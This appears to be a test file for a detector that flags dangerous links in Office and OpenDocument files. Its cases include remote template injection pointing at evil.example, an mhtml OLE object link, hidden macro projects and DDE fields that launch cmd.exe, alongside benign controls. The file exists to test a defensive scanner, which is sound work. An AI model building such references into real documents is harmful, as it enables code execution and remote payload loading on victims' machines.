import { expect, test } from 'vitest';
import { openedLinks } from './opened-links.ts';
import { odfWith } from './testing/documents.ts';

const template = (target: string, type = '&#97;ttachedTemplate') => ({
  'word/_rels/settings.xml.rels': `<Relationship Target="${target}" Type="a/${type}"/>`,
});
const fields = (...pieces: string[]) => ({
  'word/document.xml': `<w:fldChar w:fldCharType="begin"/>${pieces.map((piece) => `<w:instrText>${piece}</w:instrText>`).join('</w:r>')}`,
});

test.each<[string, Record<string, string>, number]>([
  ['a template from the internet', template('https://evil.example/a?b&lt;.dotm'), 1],
  ['one from a server there', template('file:///\\\\evil.example@80\\a.dotm'), 1],
  ['an object from there', template('mhtml:https://evil.example/a.html!x', 'oleObject'), 1],
  ['a table within it', template('embeddings/oleObject1.bin', 'oleObject'), 0],
  ['the usual template', template('file:///C:\\Users\\Ada.Hill\\Normal.dotm'), 0],
  ['one of the firm', template('file:///\\\\srv01\\letters\\bill.dotx'), 0],
  ['a field that starts a program', fields(' DDE', 'AUTO cmd.exe "/c calc"'), 1],
  ['the number of the page', fields(' PAGE '), 0],
  [
    'macros under a name that promises none',
    { 'word/_rels/document.xml.rels': '<Relationship Type="a/vbaProject" Target="notes.bin"/>' },
    1,
  ],
  ['a table that starts one', { 'content.xml': '<office:dde-source office:dde-application="cmd"/>' }, 1],
])('a document with %s', async (_, parts, found) => {
  expect(openedLinks(await odfWith(parts))).toHaveLength(found);
});
